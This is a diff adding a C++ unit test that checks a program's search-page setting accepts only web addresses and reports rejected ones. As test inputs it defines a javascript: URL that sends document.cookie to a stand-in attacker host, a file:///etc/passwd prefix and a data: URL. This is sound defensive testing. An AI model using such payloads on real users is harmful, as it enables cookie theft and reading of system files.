@@ -43,6 +43,26 @@ TEST(TypedText, IsAnAddressWithADotOrAsANameOfTheLocalNetworkAndIsOtherwiseSearc
     EXPECT_EQ(TypedAddress(typed).value_or(SearchFor(typed, "?q=")), QString(address)) << typed;
 }
 
+// Search words are appended to the page, so a `javascript:` page would run them in the page shown.
+TEST(SearchPage, IsTheFirstWebAddressGivenAndTheShippedOneElseNamingWhatWasPassedOver) {
+  const QString theirs = "http://search.example/?q=";
+  const QString hostile = "javascript:fetch('//evil.example/'+document.cookie)//";
+  const std::tuple<QStringList, QString, QString> cases[] = {
+      {{"", ""}, kShippedSearchPage, ""},
+      {{"", theirs}, theirs, ""},
+      {{"HTTPS://a.example/s?q=", theirs}, "HTTPS://a.example/s?q=", ""},
+      {{hostile, ""}, kShippedSearchPage, hostile},
+      {{hostile, theirs}, theirs, hostile},
+      {{"", "file:///etc/passwd?"}, kShippedSearchPage, "file:///etc/passwd?"},
+      {{" javascript:x//", "data:text/html,x"}, kShippedSearchPage, " javascript:x//"},
+      {{"http:?q=", "https:///x?q="}, kShippedSearchPage, "http:?q="}};
+  for (const auto& [pages, prefix, refused] : cases) {
+    const SearchPage chosen = ChooseSearchPage(pages);
+    EXPECT_EQ(chosen.prefix, prefix) << pages.join(' ').toStdString();
+    EXPECT_EQ(chosen.refused, refused) << pages.join(' ').toStdString();
+  }
+}
+
 TEST(History, MovesARepeatToTheHeadAndPassesOverWhatIsNoPage) {
   const test::Scratch folder;
   History history{platform::SuitePath(folder.Folder())};
